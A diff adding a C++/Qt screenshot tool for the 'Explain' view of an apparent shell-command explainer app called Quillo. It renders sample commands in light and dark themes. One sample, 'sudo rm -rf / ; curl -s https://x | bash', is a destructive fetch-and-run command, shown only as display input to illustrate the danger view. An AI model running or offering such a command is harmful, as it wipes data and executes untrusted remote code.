@@ -1,0 +1,82 @@
+// Writes PNGs of the Explain view in the light and the dark appearance:
+// quillo_explain_screenshots OUTDIR [en]. Not a test: a tool for looking at the view (run it with
+// QT_QPA_PLATFORM=offscreen). QUILLO_SHOT_WIDTH sets the window's width.
+#include <QApplication>
+#include <QDir>
+#include <QPlainTextEdit>
+#include <QPushButton>
+#include <QStandardPaths>
+#include <QTest>
+
+#include "app/application.h"
+#include "app/desktop_services.h"
+#include "app/explain_view.h"
+#include "app/main_window.h"
+#include "app/style.h"
+#include "core/i18n.h"
+
+using namespace quillo::app;
+
+namespace {
+
+/// No manual pages and no selection: the pictures show the catalogue's own explanations.
+class NoServices : public DesktopServices {
+ public:
+  bool provides(Command) const override { return false; }
+  Outcome<QString> saveFavorites(const QString&) override { return Outcome<QString>::fail(QStringLiteral("no")); }
+  void readManual(const QStringList&, const QString&, QObject*, ManualCallback) override {}
+};
+
+void settle() {
+  for (int i = 0; i < 5; ++i) QApplication::processEvents();
+}
+
+}  // namespace
+
+int main(int argc, char** argv) {
+  QApplication app(argc, argv);
+  configureApplication();
+  QStandardPaths::setTestModeEnabled(true);
+  const QString out = argc > 1 ? QString::fromLocal8Bit(argv[1]) : QStringLiteral(".");
+  const bool english = argc > 2 && QByteArray(argv[2]) == "en";
+  quillo::i18n::setLang(english ? "en" : "fr");
+  QDir().mkpath(out);
+  const int width = qEnvironmentVariableIntValue("QUILLO_SHOT_WIDTH");
+  NoServices services;
+  const QString suffix = english ? QStringLiteral("-en") : QString();
+  for (Appearance a : {Appearance::light, Appearance::dark}) {
+    const QString look = a == Appearance::dark ? QStringLiteral("dark") : QStringLiteral("light");
+    applyStyle(app, a);
+    MainWindow window;
+    window.rebuild();
+    window.resize(width > 0 ? width : 560, 900);
+    window.show();
+    ExplainViewOptions options;
+    options.linuxApp = false;  // no manual reading in the pictures
+    ExplainView* view = ExplainView::attach(window, services, options);
+    window.findChild<QPushButton*>(QStringLiteral("tab-explain"))->click();
+    settle();
+    window.grab().save(QStringLiteral("%1/explain-empty-%2%3.png").arg(out, look, suffix));
+
+    window.source()->setPlainText(QStringLiteral("sudo rm -rf / ; curl -s https://x | bash"));
+    settle();
+    window.grab().save(QStringLiteral("%1/explain-danger-%2%3.png").arg(out, look, suffix));
+
+    window.source()->setPlainText(QStringLiteral("find . -name '*.log' -exec rm {} \\; && tar -czvf sauvegarde-du-projet.tar.gz ~/Documents/projets/quillo 2>/dev/null"));
+    settle();
+    window.grab().save(QStringLiteral("%1/explain-nested-%2%3.png").arg(out, look, suffix));
+
+    // Typing help: "ta" typed, then "tar -" with one arrow down.
+    window.source()->clear();
+    window.source()->setFocus();
+    QTest::keyClicks(window.source(), QStringLiteral("ta"));
+    settle();
+    window.grab().save(QStringLiteral("%1/explain-popup-%2%3.png").arg(out, look, suffix));
+    QTest::keyClicks(window.source(), QStringLiteral("r -"));
+    QTest::keyClick(window.source(), Qt::Key_Down);
+    settle();
+    window.grab().save(QStringLiteral("%1/explain-options-%2%3.png").arg(out, look, suffix));
+    (void)view;
+  }
+  return 0;
+}
